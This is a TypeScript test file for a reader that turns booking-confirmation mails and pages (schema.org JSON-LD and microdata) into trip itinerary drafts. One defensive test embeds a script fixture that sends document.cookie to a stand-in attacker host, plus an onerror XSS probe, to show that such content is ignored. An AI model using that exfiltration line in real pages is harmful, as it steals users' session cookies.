/*
 * Feeds booking confirmations to readBookingFile as raw bytes, the way a mail or web page file
 * arrives, and checks the drafts and notices that come back. The fixtures are schema.org
 * reservations, written as JSON-LD through jsonLd or as microdata, and eml wraps the markup in a
 * complete mail. Variants are spread copies of FLIGHT and HOTEL, so the shared objects stay
 * unchanged between tests. Besides exact results, the tests fix how reading may fail: only with
 * one of the reader's own two messages. The last group calls extractStructuredItems directly,
 * where no markup at all may cause an error.
 */
import fc from 'fast-check';
import { describe, expect, it } from 'vitest';
import {
  BOOKING_FILE_TOO_LARGE,
  BOOKING_FILE_UNREADABLE,
  MAX_BOOKING_FILE_BYTES,
  readBookingFile,
} from './bookingFile';
import { extractStructuredItems } from './htmlItems';

const TRIP = 'trip_1';

/** A confirmation mail whose HTML part carries the markup (base64, as many senders send it). */
function eml(html: string, subject = 'Your booking'): Uint8Array {
  // Base64 in mail is broken into lines of at most 76 characters; "$&" puts the matched run back
  // before the line break. The reader therefore has to join the lines before decoding.
  const body = Buffer.from(html, 'utf8').toString('base64').replace(/.{76}/g, '$&\r\n');
  // The empty strings are not filler: joined with CRLF they become the blank lines that end each
  // header block. Without the one before the body, the base64 text would be taken for headers.
  return new TextEncoder().encode(
    [
      'From: Bookings <no-reply@example.com>',
      'To: family@example.com',
      `Subject: ${subject}`,
      'MIME-Version: 1.0',
      'Content-Type: multipart/alternative; boundary="b1"',
      '',
      '--b1',
      'Content-Type: text/plain; charset=utf-8',
      '',
      'Thank you for booking.',
      '--b1',
      'Content-Type: text/html; charset=utf-8',
      'Content-Transfer-Encoding: base64',
      '',
      body,
      '--b1--',
      '',
    ].join('\r\n'),
  );
}

/**
 * JSON.stringify does not escape a closing script tag, so a value passed in must not contain one,
 * or the block would end early.
 */
const jsonLd = (value: unknown) =>
  `<script type="application/ld+json">${JSON.stringify(value)}</script>`;

/**
 * The flight number comes without its carrier: the draft's "TP500" is put together from the
 * airline's iataCode and this "500". The offsets of +01:00 make every expected UTC time one hour
 * earlier than written here.
 */
const FLIGHT = {
  '@context': 'https://schema.org',
  '@type': 'FlightReservation',
  reservationNumber: 'RXJ34P',
  reservationStatus: 'https://schema.org/ReservationConfirmed',
  underName: { '@type': 'Person', name: 'Ada Lovelace' },
  airplaneSeat: '14C',
  reservationFor: {
    '@type': 'Flight',
    flightNumber: '500',
    airline: { '@type': 'Airline', name: 'TAP Air Portugal', iataCode: 'TP' },
    departureAirport: { '@type': 'Airport', name: 'London Heathrow', iataCode: 'LHR' },
    departureTime: '2027-07-01T10:15:00+01:00',
    departureTerminal: '2',
    arrivalAirport: { '@type': 'Airport', name: 'Lisbon', iataCode: 'LIS' },
    arrivalTime: '2027-07-01T12:50:00+01:00',
  },
};

/**
 * Differs from FLIGHT in form as well as in type: the guest is a plain string rather than a Person
 * object, and the context uses http rather than https. Both forms have to be read.
 */
const HOTEL = {
  '@context': 'http://schema.org',
  '@type': 'LodgingReservation',
  reservationNumber: 'H-99812',
  underName: 'Ada Lovelace',
  checkinTime: '2027-07-01T15:00:00+01:00',
  checkoutTime: '2027-07-05T11:00:00+01:00',
  reservationFor: {
    '@type': 'LodgingBusiness',
    name: 'Hotel Avenida',
    telephone: '+351 21 000 1111',
    address: {
      '@type': 'PostalAddress',
      streetAddress: 'Av. da Liberdade 1',
      addressLocality: 'Lisboa',
      postalCode: '1250-096',
      addressCountry: 'PT',
    },
  },
};

/**
 * Property values stand in three places here: element text, the content attribute of meta, and the
 * datetime attribute of time, which must win over the readable "3 July, 21:30". Nested itemscope
 * elements become nested objects, such as the seat inside the ticket inside the reservation.
 */
const MICRODATA = `
<html><body>
<div itemscope itemtype="http://schema.org/FoodEstablishmentReservation">
  <p>Booking <span itemprop="reservationNumber">T-42</span></p>
  <meta itemprop="startTime" content="2027-07-02T20:00:00+01:00">
  <meta itemprop="partySize" content="4">
  <div itemprop="reservationFor" itemscope itemtype="http://schema.org/FoodEstablishment">
    <h2 itemprop="name">Cervejaria &amp; Marisqueira</h2>
    <div itemprop="address" itemscope itemtype="http://schema.org/PostalAddress">
      <span itemprop="streetAddress">Rua da Prata 5</span>,
      <span itemprop="addressLocality">Lisboa</span>
    </div>
  </div>
</div>
<div itemscope itemtype="https://schema.org/EventReservation">
  <meta itemprop="reservationNumber" content="E-7">
  <div itemprop="reservationFor" itemscope itemtype="https://schema.org/Event">
    <span itemprop="name">Fado night</span>
    <time itemprop="startDate" datetime="2027-07-03T21:30:00+01:00">3 July, 21:30</time>
    <div itemprop="location" itemscope itemtype="https://schema.org/Place">
      <span itemprop="name">Clube de Fado</span>
    </div>
  </div>
  <div itemprop="reservedTicket" itemscope itemtype="https://schema.org/Ticket">
    <div itemprop="ticketedSeat" itemscope itemtype="https://schema.org/Seat">
      <span itemprop="seatNumber">B12</span>
    </div>
  </div>
</div>
</body></html>`;

// Each test passes TRIP and a file name along with the bytes, and the trip's id has to come back
// in every draft.
describe('reading confirmation e-mails', () => {
  // Both reservations sit in one JSON-LD array, and the drafts keep its order. The passenger and
  // seat have no fields of their own in a flight draft, so they go into the notes; the hotel's
  // address parts are joined into one line.
  it('reads a flight and a hotel from JSON-LD in a mail', async () => {
    const html = `<html><head>${jsonLd([FLIGHT, HOTEL])}</head><body>
      <img src="https://tracker.example/open.gif"><p>See you soon</p></body></html>`;
    const read = await readBookingFile(eml(html), 'booking.eml', TRIP);
    expect(read.notices).toEqual([]);
    expect(read.drafts).toEqual([
      {
        kind: 'flight',
        segment: {
          tripId: TRIP,
          airline: 'TAP Air Portugal',
          flightNumber: 'TP500',
          departureAirport: 'LHR',
          arrivalAirport: 'LIS',
          departureTime: '2027-07-01T09:15:00.000Z',
          arrivalTime: '2027-07-01T11:50:00.000Z',
          terminal: '2',
          gate: '',
          bookingRef: 'RXJ34P',
          notes: 'Passenger: Ada Lovelace\nSeat 14C',
        },
      },
      {
        kind: 'hotel',
        stay: {
          tripId: TRIP,
          hotelName: 'Hotel Avenida',
          address: 'Av. da Liberdade 1, Lisboa, 1250-096, PT',
          phone: '+351 21 000 1111',
          bookingRef: 'H-99812',
          checkIn: '2027-07-01T14:00:00.000Z',
          checkOut: '2027-07-05T10:00:00.000Z',
          notes: 'Guest: Ada Lovelace',
        },
      },
    ]);
  });

  // A restaurant booking becomes a meal and an event booking a ticket. The location is the postal
  // address for the first and the name of the venue for the second, while the party size and the
  // seat end up in the notes.
  it('reads microdata reservations into itinerary events of the nearest type', async () => {
    const read = await readBookingFile(eml(MICRODATA), 'dinner.eml', TRIP);
    expect(read.drafts).toEqual([
      {
        kind: 'event',
        event: {
          tripId: TRIP,
          type: 'meal',
          title: 'Cervejaria & Marisqueira',
          dateTime: '2027-07-02T19:00:00.000Z',
          location: 'Rua da Prata 5, Lisboa',
          confirmationNumber: 'T-42',
          notes: 'Table for 4',
        },
      },
      {
        kind: 'event',
        event: {
          tripId: TRIP,
          type: 'ticket',
          title: 'Fado night',
          dateTime: '2027-07-03T20:30:00.000Z',
          location: 'Clube de Fado',
          confirmationNumber: 'E-7',
          notes: 'Seat B12',
        },
      },
    ]);
  });

  // The expected values are in UTC, so the result must not depend on the zone of the device. The
  // last item is the only one whose times have no offset: 18:40 from LIS has to come out as 17:40
  // UTC.
  it('reads trains, buses and hire cars, and a flight time without offset in its airport zone', async () => {
    // The items are deliberately uneven: the bus has no reservation number, its stops have no
    // type, and the last flight's airports carry only an IATA code. That code alone must be enough
    // to find the time zone.
    const items = [
      {
        '@type': 'TrainReservation',
        reservationNumber: 'CP1',
        reservationFor: {
          '@type': 'TrainTrip',
          trainNumber: '123',
          departureStation: { '@type': 'TrainStation', name: 'Lisboa Santa Apolónia' },
          arrivalStation: { '@type': 'TrainStation', name: 'Porto Campanhã' },
          departureTime: '2027-07-04T09:00:00+01:00',
        },
      },
      {
        '@type': 'BusReservation',
        reservationFor: {
          '@type': 'BusTrip',
          busNumber: 'X1',
          departureBusStop: { name: 'Sete Rios' },
          arrivalBusStop: { name: 'Faro' },
          departureTime: '2027-07-06T08:00:00+01:00',
        },
      },
      {
        '@type': 'RentalCarReservation',
        reservationNumber: 'CAR-5',
        pickupTime: '2027-07-06T12:00:00+01:00',
        pickupLocation: { '@type': 'Place', name: 'Faro Airport' },
        reservationFor: { '@type': 'Car', name: 'Compact', rentalCompany: { name: 'Hertz' } },
      },
      {
        ...FLIGHT,
        reservationFor: {
          ...FLIGHT.reservationFor,
          departureAirport: { iataCode: 'LIS' },
          departureTime: '2027-07-08T18:40:00',
          arrivalAirport: { iataCode: 'LHR' },
          arrivalTime: '2027-07-08T21:15:00',
        },
      },
    ];
    const read = await readBookingFile(
      new TextEncoder().encode(`<html>${jsonLd({ '@graph': items })}</html>`),
      'trip.html',
      TRIP,
    );
    // Reduces each draft to the values that matter here; checking the kind first is what gives
    // access to the fields of that kind. The car hire is titled by the rental company, not by the
    // car's own name, "Compact".
    expect(
      read.drafts.map((draft) =>
        draft.kind === 'event'
          ? [draft.event.type, draft.event.title, draft.event.dateTime]
          : draft.kind === 'flight'
            ? ['flight', draft.segment.departureTime, draft.segment.arrivalTime]
            : [draft.kind],
      ),
    ).toEqual([
      ['ticket', 'Train 123: Lisboa Santa Apolónia → Porto Campanhã', '2027-07-04T08:00:00.000Z'],
      ['ticket', 'Bus X1: Sete Rios → Faro', '2027-07-06T07:00:00.000Z'],
      ['custom', 'Car hire: Hertz', '2027-07-06T11:00:00.000Z'],
      // Lisbon and London are both an hour ahead of UTC in July.
      ['flight', '2027-07-08T17:40:00.000Z', '2027-07-08T20:15:00.000Z'],
    ]);
  });

  // Three descriptions of one flight must end as one draft: two JSON-LD entries that differ in
  // passenger and seat, and a microdata copy. The copy has no arrival time, passenger or seat, so
  // recognising the same flight cannot depend on those.
  it('gives one draft for a flight booked for two passengers, and for JSON-LD repeated as microdata', async () => {
    const grace = { ...FLIGHT, underName: { name: 'Grace Hopper' }, airplaneSeat: '14D' };
    const html = `${jsonLd([FLIGHT, grace])}
      <div itemscope itemtype="http://schema.org/FlightReservation">
        <meta itemprop="reservationNumber" content="RXJ34P">
        <div itemprop="reservationFor" itemscope itemtype="http://schema.org/Flight">
          <meta itemprop="flightNumber" content="500">
          <div itemprop="airline" itemscope itemtype="http://schema.org/Airline">
            <meta itemprop="name" content="TAP Air Portugal"><meta itemprop="iataCode" content="TP">
          </div>
          <div itemprop="departureAirport" itemscope><meta itemprop="iataCode" content="LHR"></div>
          <div itemprop="arrivalAirport" itemscope><meta itemprop="iataCode" content="LIS"></div>
          <meta itemprop="departureTime" content="2027-07-01T10:15:00+01:00">
        </div>
      </div>`;
    const read = await readBookingFile(eml(html), 'booking.eml', TRIP);
    expect(read.drafts).toHaveLength(1);
    // The notes of both passengers are kept, in the order in which they were read. If the draft
    // were not a flight, the left side would be false and the comparison would fail.
    expect(read.drafts[0]?.kind === 'flight' && read.drafts[0].segment.notes).toBe(
      'Passenger: Ada Lovelace\nSeat 14C\nPassenger: Grace Hopper\nSeat 14D',
    );
  });

  // The status has to be recognised with http here, while FLIGHT gives its confirmed status with
  // https. Leaving a booking out is never silent: the notice is what tells the family about it.
  it('leaves cancelled bookings out and says so', async () => {
    const cancelled = { ...HOTEL, reservationStatus: 'http://schema.org/ReservationCancelled' };
    const read = await readBookingFile(eml(jsonLd([FLIGHT, cancelled])), 'x.eml', TRIP);
    expect(read.drafts.map((draft) => draft.kind)).toEqual(['flight']);
    expect(read.notices).toEqual(['A cancelled booking was left out.']);
  });

  // A readable mail without bookings is not a failure: it resolves to two empty lists, unlike the
  // damaged mails below, which are rejected.
  it('finds nothing in a mail without reservations', async () => {
    const html = '<html><body><h1>Summer sale</h1><p>50% off &amp; more</p></body></html>';
    expect(await readBookingFile(eml(html), 'news.eml', TRIP)).toEqual({
      drafts: [],
      notices: [],
    });
  });

  it('reads no script but JSON-LD, and nothing hidden in comments or event handlers', async () => {
    // A complete hotel booking, so that reading it from any of the wrong places would add a
    // "hotel" draft to the result and fail the test.
    const fake = JSON.stringify({ ...HOTEL, reservationFor: { name: 'Script Hotel' } });
    // The same booking is placed in an ordinary script, in a typed script, inside a comment that
    // holds a whole JSON-LD block, and in an attribute. Its quotes are escaped there so that the
    // attribute stays intact. Only the FLIGHT block in the body counts.
    const html = `<html><head>
      <script>window.booking = ${fake}; fetch('https://evil.example/' + document.cookie);</script>
      <script type="text/javascript">${fake}</script>
      <!-- ${jsonLd({ ...HOTEL, reservationFor: { name: 'Commented Hotel' } })} -->
      </head><body onload="${fake.replace(/"/g, '&quot;')}">
      <img src="x" onerror="alert(1)">
      ${jsonLd(FLIGHT)}
      </body></html>`;
    const read = await readBookingFile(eml(html), 'odd.eml', TRIP);
    expect(read.drafts.map((draft) => draft.kind)).toEqual(['flight']);
  });

  // One byte over is the smallest size that must be refused. The zero-filled content is no mail
  // either, so expecting this message rather than the unreadable one tells the size check apart
  // from a parsing failure.
  it('refuses a file beyond the size limit before reading it', async () => {
    const huge = new Uint8Array(MAX_BOOKING_FILE_BYTES + 1);
    await expect(readBookingFile(huge, 'big.eml', TRIP)).rejects.toThrow(BOOKING_FILE_TOO_LARGE);
  });

  // The first case has a blank line but no header before it. The second opens 40 multipart levels,
  // each inside the one before, and closes none of them; it must end in the plain message and not
  // in an error of the parser or the call stack.
  it.each([
    ['bytes without a header', new Uint8Array([0, 255, 13, 10, 13, 10, 1, 2])],
    [
      'parts nested past every real mail',
      new TextEncoder().encode(
        Array.from(
          { length: 40 },
          (_, depth) =>
            `Content-Type: multipart/mixed; boundary="b${depth}"\r\n\r\n--b${depth}\r\n`,
        ).join(''),
      ),
    ],
  ])('says a damaged mail (%s) cannot be read', async (_label, bytes) => {
    await expect(readBookingFile(bytes, 'broken.eml', TRIP)).rejects.toThrow(
      BOOKING_FILE_UNREADABLE,
    );
  });

  // The fragments are halves of valid constructs, so random orders give unclosed parts, scripts
  // and elements. Two values are impossible in themselves: 30 February at 99:00, and the character
  // reference 110000 (hexadecimal), one past the last Unicode code point, which
  // String.fromCodePoint answers with a RangeError.
  it('never fails other than with its own messages on random mail text', async () => {
    const fragments = fc.constantFrom(
      'Content-Type: multipart/mixed; boundary="x"\r\n',
      '--x\r\n',
      'Content-Type: text/html\r\n\r\n',
      '<script type="application/ld+json">',
      '</script>',
      '{"@type":"FlightReservation","reservationFor":{"departureTime":',
      '"2027-02-30T99:00"}}',
      '<div itemscope itemtype="http://schema.org/LodgingReservation">',
      '<span itemprop="checkinTime">',
      '</div>',
      '&#x110000;',
      '\r\n',
    );
    await fc.assert(
      fc.asyncProperty(
        fc.array(fc.oneof(fragments, fc.string({ maxLength: 20 })), { maxLength: 40 }),
        async (parts) => {
          // Both outcomes are allowed, drafts or the one message. A failed expectation inside the
          // try is caught as well, but its text differs from that message, so the test still
          // fails.
          try {
            const read = await readBookingFile(
              new TextEncoder().encode(parts.join('')),
              'random.eml',
              TRIP,
            );
            expect(Array.isArray(read.drafts)).toBe(true);
          } catch (error) {
            expect((error as Error).message).toBe(BOOKING_FILE_UNREADABLE);
          }
        },
      ),
      { numRuns: 300 },
    );
  });
});

describe('structured items in markup', () => {
  // Leaves the mail layer out, so the stray quotes, half-open comments and unmatched tags reach
  // the extractor exactly as generated.
  it('never throws on random markup', () => {
    fc.assert(
      fc.property(
        fc.array(
          fc.oneof(
            fc.constantFrom(
              '<div itemscope itemtype="x">',
              '<span itemprop="name">',
              '</span>',
              '</div>',
              '<meta itemprop="a" content="b">',
              '<script type="application/ld+json">',
              '</script>',
              '<!--',
              '-->',
              '<',
              '"',
              '&amp;',
            ),
            fc.string({ maxLength: 10 }),
          ),
          { maxLength: 60 },
        ),
        (parts) => {
          expect(Array.isArray(extractStructuredItems(parts.join('')))).toBe(true);
        },
      ),
      { numRuns: 500 },
    );
  });

  // The inner div has itemscope but no itemprop, so nothing ties it to the Order. It must not be
  // lost or folded into the outer item; it is listed before the Order although it opens later. The
  // type is reduced to the last part of its address.
  it('keeps an item standing inside another without being its property as an item of its own', () => {
    expect(
      extractStructuredItems(
        '<div itemscope itemtype="http://schema.org/Order"><span itemprop="orderNumber">9</span>' +
          '<div itemscope itemtype="http://schema.org/EventReservation"><meta itemprop="reservationNumber" content="E1"></div></div>',
      ),
    ).toEqual([
      { '@type': 'EventReservation', reservationNumber: 'E1' },
      { '@type': 'Order', orderNumber: '9' },
    ]);
  });

  // An unquoted value runs up to the closing bracket, so the "?" and "=" in the link belong to it.
  // The link's address is taken instead of its text "x" and stays relative, and both names on the
  // one element receive the same decoded text.
  it('reads unquoted attributes, entities and several property names on one element', () => {
    expect(
      extractStructuredItems(
        `<div itemscope itemtype=https://schema.org/Thing><b itemprop="name alternateName">A &lt;B&gt; &#233;</b><a itemprop=url href=/x?a=1&amp;b=2>x</a></div>`,
      ),
    ).toEqual([{ '@type': 'Thing', name: 'A <B> é', alternateName: 'A <B> é', url: '/x?a=1&b=2' }]);
  });
});
